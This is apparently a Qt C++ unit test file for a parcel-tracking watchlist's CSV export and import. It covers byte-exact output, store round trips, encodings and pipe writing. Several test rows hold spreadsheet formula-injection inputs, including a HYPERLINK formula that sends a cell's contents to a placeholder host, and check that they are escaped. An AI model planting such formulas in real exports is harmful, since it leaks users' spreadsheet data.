// The list as CSV for a spreadsheet and back: the exact bytes of an export,
// the round trip of numbers and names through a real store, and the forms a
// spreadsheet or an editor may give the file back in.

#include "scannednumbers.h"
#include "watchlist/watchcsv.h"
#include "watchlist/watchstore.h"

#include <QFile>
#include <QProcess>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>

Q_DECLARE_METATYPE(QList<NewWatchItem>)

namespace {

const QByteArray kHeader =
    "\xEF\xBB\xBF"
    "Номер;Название;Последняя операция;Дата;Место;Индекс;Добавлено;Архив\r\n";

WatchEvent operation(const QString& time, const QString& attrName) {
    return WatchEvent{
        time,     QDateTime::fromString(time, Qt::ISODate), "8", "Обработка", "2", attrName,
        "620000", "Екатеринбург; сортировочный центр"};
}

} // namespace

class TestWatchCsv : public QObject {
    Q_OBJECT

private slots:
    void exportBytes();
    void formulasStayText_data();
    void formulasStayText();
    void roundTripThroughTheStore_data();
    void roundTripThroughTheStore();
    void readBack_data();
    void readBack();
    void aPipeIsWrittenIntoNotReplaced();
};

// Local time here is Yekaterinburg's (+05, set by the test's environment),
// the operation's own offset Moscow's: the date keeps the operation's.
void TestWatchCsv::exportBytes() {
    WatchItem delivered;
    delivered.number = "RA644000005RU";
    delivered.name = "Иванов; \"срочно\"";
    delivered.addedAt = QDateTime::fromSecsSinceEpoch(1709283600, Qt::UTC); // 01.03.2024 09:00Z
    delivered.archivedAt = QDateTime::fromSecsSinceEpoch(1709542800, Qt::UTC);
    delivered.lastEvent = operation("2024-03-04T11:30:00.000+03:00", "Вручение адресату");
    WatchItem fresh;
    fresh.number = "80082245123450";
    fresh.name = "две\r\nстроки";
    fresh.addedAt = QDateTime::fromSecsSinceEpoch(1709283600 + 60, Qt::UTC);
    WatchItem typeOnly;
    typeOnly.number = "RA123456785RU";
    typeOnly.addedAt = QDateTime::fromSecsSinceEpoch(1709283600, Qt::UTC);
    typeOnly.lastEvent = operation("2024-03-02T23:59:00+10:00", QString());
    typeOnly.lastEvent->placeName = "Владивосток";

    QCOMPARE(WatchCsv({delivered, fresh, typeOnly}),
             kHeader + "RA644000005RU;\"Иванов; \"\"срочно\"\"\";Вручение адресату;04.03.2024 "
                       "11:30;\"Екатеринбург; сортировочный центр\";620000;01.03.2024 "
                       "14:00;04.03.2024 14:00\r\n"
                       "80082245123450;\"две\r\nстроки\";;;;;01.03.2024 14:01;\r\n"
                       "RA123456785RU;;Обработка;02.03.2024 23:59;Владивосток;620000;01.03.2024 "
                       "14:00;\r\n");
    QCOMPARE(WatchCsv({}), kHeader);
}

// A cell a spreadsheet would run as a formula is marked as text, whoever
// wrote it: the user's name or the service's place.
void TestWatchCsv::formulasStayText_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("place");
    QTest::addColumn<QByteArray>("line");
    QTest::newRow("a formula in the name")
        << "=HYPERLINK(\"http://x/?\"&A1;\"клик\")"
        << "Москва"
        << QByteArray(
               "RA644000005RU;\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"клик\"\")\";;;Москва;;;");
    QTest::newRow("plus and minus") << "+7 999"
                                    << "-1+1" << QByteArray("RA644000005RU;'+7 999;;;'-1+1;;;");
    QTest::newRow("at and tab") << "@SUM(A1)"
                                << "\tМосква"
                                << QByteArray("RA644000005RU;'@SUM(A1);;;'\tМосква;;;");
    QTest::newRow("a carriage return first")
        << "\rстрока"
        << "" << QByteArray("RA644000005RU;\"'\rстрока\";;;;;;");
    // Apostrophes already there get one more, so the reader takes off one.
    QTest::newRow("apostrophes before a formula")
        << "'=1+1"
        << "''-5" << QByteArray("RA644000005RU;''=1+1;;;'''-5;;;");
    QTest::newRow("an apostrophe before text stays as it is")
        << "'Иванов"
        << "a=b" << QByteArray("RA644000005RU;'Иванов;;;a=b;;;");
}

void TestWatchCsv::formulasStayText() {
    QFETCH(QString, name);
    QFETCH(QString, place);
    QFETCH(QByteArray, line);
    WatchItem item;
    item.number = "RA644000005RU";
    item.name = name;
    if (!place.isEmpty()) {
        item.lastEvent = WatchEvent{};
        item.lastEvent->placeName = place;
    }
    const QByteArray csv = WatchCsv({item});
    QVERIFY(csv.startsWith(kHeader));
    QCOMPARE(csv.sliced(kHeader.size()), line + "\r\n");
}

// Export then import into an empty list gives the same numbers and names.
void TestWatchCsv::roundTripThroughTheStore_data() {
    QTest::addColumn<QList<NewWatchItem>>("items");
    QTest::newRow("plain and empty names")
        << QList<NewWatchItem>{{"RA644000005RU", "Иванов"}, {"80082245123450", ""}};
    QTest::newRow("separators and quotes")
        << QList<NewWatchItem>{{"RA644000005RU", "a;b;;c"},
                               {"RA123456785RU", "\"в кавычках\""},
                               {"14500031000008", "Ромашка \"ООО\"; склад"}};
    QTest::newRow("line breaks and blanks")
        << QList<NewWatchItem>{{"RA644000005RU", "первая\r\nвторая\nтретья\rчетвёртая"},
                               {"80082245123450", "  с пробелами  "},
                               {"40000000000015", "\n"},
                               {"14500031000008", "только\rвозврат каретки"}};
    QTest::newRow("Cyrillic, tabs and a number in the name")
        << QList<NewWatchItem>{{"RA644000005RU", "Ёжик\tв тумане, RA123456785RU"}};
    QTest::newRow("formulas and apostrophes")
        << QList<NewWatchItem>{{"RA644000005RU", "=HYPERLINK(\"http://x\";\"x\")"},
                               {"80082245123450", "'=1+1"},
                               {"40000000000015", "''-минус"},
                               {"14500031000008", "'Иванов"},
                               {"RA123456785RU", "\t@\r\n"},
                               {"RA644000014RU", "'"}};
}

void TestWatchCsv::roundTripThroughTheStore() {
    QFETCH(QList<NewWatchItem>, items);
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    auto from = WatchStore::Open(folder.filePath("from.sqlite"));
    QVERIFY2(from.ok(), qPrintable(from.error()));
    QVERIFY(from.value()->Add(items).ok());
    // One in the archive: the export holds both shelves.
    QVERIFY(from.value()->SetArchived(items.first().number, true).ok());
    QList<WatchItem> listed = *from.value()->Items(WatchShelf::Active);
    listed += *from.value()->Items(WatchShelf::Archive);

    const QList<ScannedNumber> imported = ImportedNumbers(WatchCsv(listed));
    auto into = WatchStore::Open(folder.filePath("into.sqlite"));
    QVERIFY2(into.ok(), qPrintable(into.error()));
    QList<NewWatchItem> toAdd;
    for (const ScannedNumber& number : imported)
        toAdd.append({number.number, number.name});
    QVERIFY(into.value()->Add(toAdd).ok());

    for (const NewWatchItem& item : std::as_const(items)) {
        const auto stored = into.value()->Item(item.number);
        QVERIFY(stored.ok());
        QVERIFY2(stored->has_value(), qPrintable(item.number));
        QCOMPARE(stored->value().name, item.name);
    }
    QCOMPARE(into.value()->Items(WatchShelf::Active)->size(), items.size());
}

// A file as a spreadsheet or an editor gives it back, or any other text.
void TestWatchCsv::readBack_data() {
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QList<ScannedNumber>>("numbers");

    const QByteArray header = "Номер;Название;Последняя операция;Дата;Место;Индекс;Добавлено;Архив";
    QTest::newRow("without the byte order mark, LF line ends")
        << header + "\nRA644000005RU;\"a;\"\"b\"\"\nc\";;;;;;\n80082245123450;x"
        << QList<ScannedNumber>{{"RA644000005RU", "a;\"b\"\nc", true},
                                {"80082245123450", "x", true}};
    QTest::newRow("with the mark, CRLF, no line end at the close")
        << "\xEF\xBB\xBF" + header + "\r\nra644000005ru;Иванов;;;;;;\r\n;пустой номер\r\n"
        << QList<ScannedNumber>{{"RA644000005RU", "Иванов", true}};
    // The row's own number counts, not numbers in its other fields.
    QTest::newRow("bad check digit and a number in a name")
        << header + "\r\nRA644000001RU;\"RA123456785RU; заказ\";;;;;;\r\n"
        << QList<ScannedNumber>{{"RA644000001RU", "RA123456785RU; заказ", false}};
    // A hand-edited file: a quote inside an unquoted field is text, and the
    // rows after it are still read.
    QTest::newRow("a stray quote inside a field")
        << header + "\r\nRA644000005RU;Иванов 5\" монитор;;;;;;\r\n"
                    "80082245123450;Петров;;;;;;\r\nRA644000014RU;Сидоров;;;;;;\r\n"
        << QList<ScannedNumber>{{"RA644000005RU", "Иванов 5\" монитор", true},
                                {"80082245123450", "Петров", true},
                                {"RA644000014RU", "Сидоров", true}};
    // Exactly the mark the export adds comes off; other apostrophes stay.
    QTest::newRow("names marked as text")
        << header + "\r\nRA644000005RU;'=1+1;;;;;;\r\n80082245123450;''-5;;;;;;\r\n"
                    "RA644000014RU;'Иванов;;;;;;\r\n"
        << QList<ScannedNumber>{{"RA644000005RU", "=1+1", true},
                                {"80082245123450", "'-5", true},
                                {"RA644000014RU", "'Иванов", true}};
    QTest::newRow("another header: numbers in the text")
        << QByteArray("Номер;Имя\r\nRA644000005RU;Иванов\r\n")
        << QList<ScannedNumber>{{"RA644000005RU", "Иванов", true}};
    QTest::newRow("plain text") << QByteArray(
                                       "Отправил RA644000005RU Иванову\nи 80082245123451 Петрову")
                                << QList<ScannedNumber>{{"RA644000005RU", "Иванову", true},
                                                        {"80082245123451", "Петрову", false}};
    QStringEncoder cyrillic("windows-1251");
    QTest::newRow("windows-1251 text")
        << QByteArray(cyrillic.encode(QStringLiteral("RA644000005RU Иванов, заказ 17\r\n")))
        << QList<ScannedNumber>{{"RA644000005RU", "Иванов, заказ 17", true}};
    // Notepad's "Юникод" and a spreadsheet's "Unicode text", each with its mark.
    for (const auto& [name, encoding] :
         {std::pair{"UTF-16 LE text", QStringConverter::Utf16LE},
          std::pair{"UTF-16 BE export", QStringConverter::Utf16BE}}) {
        QStringEncoder encoder(encoding, QStringConverter::Flag::WriteBom);
        QTest::newRow(name) << QByteArray(encoder.encode(
                                   QString::fromUtf8(header) +
                                   QStringLiteral("\r\nRA644000005RU;Иванов, заказ 17;;;;;;\r\n")))
                            << QList<ScannedNumber>{{"RA644000005RU", "Иванов, заказ 17", true}};
    }
}

void TestWatchCsv::readBack() {
    QFETCH(QByteArray, bytes);
    QFETCH(QList<ScannedNumber>, numbers);
    QCOMPARE(ImportedNumbers(bytes), numbers);
}

// `zelmora watch export fifo`, as `> fifo` would: the reader gets the CSV and
// the pipe stays a pipe. (A device node takes the same path; the test does not
// touch the machine's own.)
void TestWatchCsv::aPipeIsWrittenIntoNotReplaced() {
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    const QString pipe = folder.filePath(QStringLiteral("выгрузка"));
    QVERIFY(::mkfifo(QFile::encodeName(pipe).constData(), 0600) == 0);
    const QByteArray csv = WatchCsv({});
    QProcess reader;
    reader.start(QStringLiteral("cat"), {pipe});
    QVERIFY(reader.waitForStarted());
    const Result<void> written = WriteWatchCsv(pipe, csv, folder.filePath("list.sqlite"));
    QVERIFY2(written.ok(), qPrintable(written.error()));
    QVERIFY(reader.waitForFinished(10000));
    QCOMPARE(reader.readAllStandardOutput(), csv);
    struct stat node {};
    QVERIFY(::lstat(QFile::encodeName(pipe).constData(), &node) == 0);
    QVERIFY(S_ISFIFO(node.st_mode));
}

QTEST_GUILESS_MAIN(TestWatchCsv)
#include "test_watchcsv.moc"
